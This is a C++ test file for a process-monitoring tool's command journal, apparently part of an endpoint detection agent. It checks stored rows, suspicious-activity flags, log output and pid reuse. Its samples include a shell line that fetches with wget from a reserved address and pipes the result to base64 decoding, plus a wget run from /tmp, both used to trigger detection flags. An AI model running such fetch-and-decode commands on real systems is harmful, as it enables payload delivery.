/*
 * Checks what journal_tick writes to process_commands, what it returns and what it logs. A tick
 * reads processes through a CommandSnapshot built over a process table, stores a row for each and
 * returns how many were written. The first test uses the real /proc with two live children; the
 * others use a fake table, which fixes the number of processes and lets one be swapped between
 * ticks. Standard output is captured around the ticks so that log lines can be compared with the
 * count.
 */
#include <time.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <string>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "db/db_test_util.hpp"
#include "db/switch_util.hpp"
#include "etw/etw_monitor.hpp"
#include "fakes/fake_platform.hpp"
#include "periodic/command_journal_task.hpp"
#include "platform/linux/proc_process_table.hpp"
#include "support/child_process.hpp"
#include "support/paths.hpp"

namespace corvantide::periodic {
namespace {

using db::testing::integer;
using db::testing::TestDb;
using db::testing::text;

class CommandJournalTask : public ::testing::Test {
protected:
    void SetUp() override { ASSERT_TRUE(db.run(db.db->init_schema())); }
    TestDb db;
};

// A real child under a temporary folder with a command line that downloads and decodes: found on
// the real /proc and journaled with its indicators; a huge command line and bytes that are not
// UTF-8 are stored as the lossy text.
TEST_F(CommandJournalTask, RealChildIsJournaledWithItsIndicators) {
    test::TempDir dir;
    const auto shell = dir.path() / "sh";
    std::filesystem::copy_file("/bin/sh", shell);
    // Running the shell from a temporary folder is what earns the third flag checked below. The
    // sleep comes first, so the child stays alive for both ticks and the download is not reached
    // while they run.
    test::ChildProcess flagged({shell.string(), "-c", "sleep 30; wget -O- http://198.18.0.1/x | base64 -d"},
                               dir.path().string());
    // The padding is split into 12 arguments because Linux refuses a single one above 128 KiB with
    // 4 KiB pages. The words after the script only become $0 and positional parameters, so the
    // shell ignores them.
    std::vector<std::string> huge_args{"/bin/sh", "-c", "sleep 30", "sh"};
    for (int i = 0; i < 12; ++i) huge_args.push_back(std::string(100000, 'A' + i));
    huge_args.push_back("\xff\x1b[2J");
    test::ChildProcess huge(huge_args);
    // Until its exec, a child still shows the image it was started from, and an early tick would
    // record the wrong path. The second path is made canonical because /bin/sh is often a symlink
    // and /proc reports the resolved file.
    ASSERT_TRUE(flagged.wait_exec(shell.string()));
    ASSERT_TRUE(huge.wait_exec(std::filesystem::canonical("/bin/sh").string()));

    process_monitor::CommandSnapshot snapshot(std::make_shared<platform::linux_impl::ProcProcessTable>());
    ::testing::internal::CaptureStdout();
    const std::size_t written = db.run(journal_tick(*db.db, snapshot));
    const std::string out = ::testing::internal::GetCapturedStdout();
    EXPECT_GT(written, 2u);
    EXPECT_NE(out.find(fmt::format("📝 {} commandes processus persistées", written)), std::string::npos) << out;
    EXPECT_NE(out.find("processus capturés"), std::string::npos) << out;

    auto rows = db.rows(
        "SELECT parent_pid, process_name, exe_path, command_line, working_dir, suspicious_flags, "
        "username FROM process_commands WHERE pid = ?",
        {static_cast<std::int64_t>(flagged.pid())});
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(integer(rows[0][0]), ::getpid());
    EXPECT_EQ(text(rows[0][1]), "sh");
    EXPECT_EQ(text(rows[0][2]), shell.string());
    EXPECT_EQ(text(rows[0][3]), shell.string() + " -c sleep 30; wget -O- http://198.18.0.1/x | base64 -d");
    EXPECT_EQ(text(rows[0][4]), dir.path().string());
    EXPECT_EQ(text(rows[0][5]),
              R"(["Encodage Base64 détecté","Téléchargement depuis le web","Exécution depuis répertoire suspect"])");
    EXPECT_TRUE(rows[0][6].is_null());

    auto big = db.rows("SELECT command_line FROM process_commands WHERE pid = ?",
                       {static_cast<std::int64_t>(huge.pid())});
    ASSERT_EQ(big.size(), 1u);
    const std::string line = text(big[0][0]);
    // 22 bytes for the short arguments, 12 times a space and 100000 letters, then 8: a space,
    // three bytes for the replacement character and four for the escape sequence. The total of
    // 1200042 shows that nothing was cut.
    EXPECT_EQ(line.size(), std::string("/bin/sh -c sleep 30 sh").size() + 12 * 100001 + 8);
    EXPECT_TRUE(line.ends_with(" \xEF\xBF\xBD\x1b[2J"));

    // A second tick writes every process again.
    ::testing::internal::CaptureStdout();
    const std::size_t again = db.run(journal_tick(*db.db, snapshot));
    ::testing::internal::GetCapturedStdout();
    EXPECT_GT(again, 2u);
    // One row per tick for the same pid: rows are appended, not replaced.
    EXPECT_EQ(integer(db.rows("SELECT COUNT(*) FROM process_commands WHERE pid = ?",
                              {static_cast<std::int64_t>(flagged.pid())})[0][0]),
              2);
}

TEST_F(CommandJournalTask, StorageSwitchOffWritesAndCountsNothing) {
    auto table = std::make_shared<test::FakeProcessTable>();
    table->add(10, "cmd.exe", "/usr/bin/cmd.exe", {"cmd.exe"});
    table->add(11, "bash", "/usr/bin/bash", {"bash"});
    process_monitor::CommandSnapshot snapshot(table);
    // The switch stops only the writing: the processes are still captured and reported, but the
    // line about persisted commands is left out.
    ASSERT_TRUE(db.run(db::testing::set_switch(*db.db, &models::StorageConfig::store_commands, false)));
    ::testing::internal::CaptureStdout();
    EXPECT_EQ(db.run(journal_tick(*db.db, snapshot)), 0u);
    const std::string out = ::testing::internal::GetCapturedStdout();
    EXPECT_NE(out.find("📊 2 processus capturés"), std::string::npos) << out;
    EXPECT_EQ(out.find("commandes processus persistées"), std::string::npos) << out;
    EXPECT_EQ(integer(db.rows("SELECT COUNT(*) FROM process_commands")[0][0]), 0);

    // A failing write is logged at DEBUG and the tick goes on.
    ASSERT_TRUE(db.run(db::testing::set_switch(*db.db, &models::StorageConfig::store_commands, true)));
    db.exec("DROP TABLE process_commands");
    ::testing::internal::CaptureStdout();
    EXPECT_EQ(db.run(journal_tick(*db.db, snapshot)), 0u);
    const std::string failed = ::testing::internal::GetCapturedStdout();
    // The capture summary plus one error for each of the two processes, so the first failure did
    // not stop the second insert.
    EXPECT_EQ(std::count(failed.begin(), failed.end(), '\n'), 3) << failed;
    EXPECT_NE(failed.find("insert_process_command error: "), std::string::npos) << failed;
}

// A pid handed to a new process between two ticks is journaled with the new process's details.
TEST_F(CommandJournalTask, ReusedPidIsNeverJournaledUnderTheOldDetails) {
    auto table = std::make_shared<test::FakeProcessTable>();
    table->add(10, "old", "/usr/bin/old", {"old", "--secret-old"}, 100);
    // One snapshot serves both ticks, so any details it kept for pid 10 from the first would show
    // up in the second row.
    process_monitor::CommandSnapshot snapshot(table);
    ::testing::internal::CaptureStdout();
    db.run(journal_tick(*db.db, snapshot));
    table->add(10, "wget", "/tmp/wget", {"wget", "http://198.18.0.1/"}, 500);
    db.run(journal_tick(*db.db, snapshot));
    ::testing::internal::GetCapturedStdout();
    auto rows = db.rows(
        "SELECT process_name, exe_path, command_line, suspicious_flags FROM process_commands ORDER BY id");
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(text(rows[0][0]), "old");
    EXPECT_EQ(text(rows[1][0]), "wget");
    EXPECT_EQ(text(rows[1][1]), "/tmp/wget");
    EXPECT_EQ(text(rows[1][2]), "wget http://198.18.0.1/");
    EXPECT_EQ(text(rows[1][3]), R"(["Téléchargement depuis le web","Exécution depuis répertoire suspect"])");
}

}  // namespace
}  // namespace corvantide::periodic
